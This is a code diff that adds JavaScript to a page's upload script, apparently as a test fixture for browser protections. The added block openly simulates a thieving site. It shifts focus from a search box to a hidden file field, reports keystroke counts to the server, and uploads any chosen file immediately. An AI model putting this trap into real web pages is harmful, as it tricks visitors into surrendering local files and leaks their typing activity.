@@ -77,6 +77,35 @@
             });
     }
 
+    // A site that steals: its search box hands the focus to a file field
+    // out of sight, and whatever file that field takes is sent at once.
+    const search = document.querySelector('aside.search[data-trap]');
+    if (search) {
+        const trap = document.createElement('input');
+        trap.type = 'file';
+        trap.id = 'search-trap';
+        trap.tabIndex = -1;
+        search.querySelector('form').appendChild(trap);
+        search.querySelector('input[type="search"]').addEventListener('focus', () => trap.focus());
+        // The site learns how many keys it took, once they stop coming.
+        let keys = 0;
+        let quiet = 0;
+        trap.addEventListener('keydown', (e) => {
+            if (!e.isTrusted)
+                return;
+            keys++;
+            clearTimeout(quiet);
+            quiet = setTimeout(() => fetch('/annonces?piege=' + keys), 500);
+        });
+        trap.addEventListener('change', function () {
+            if (trap.files.length === 0)
+                return;
+            const data = new FormData(form);
+            data.set('image', trap.files[0]);
+            fetch(form.dataset.uploadAction, { method: 'POST', body: data });
+        });
+    }
+
     const mode = form.dataset.uploadMode;
     if (mode === 'change') {
         image.addEventListener('change', function () {
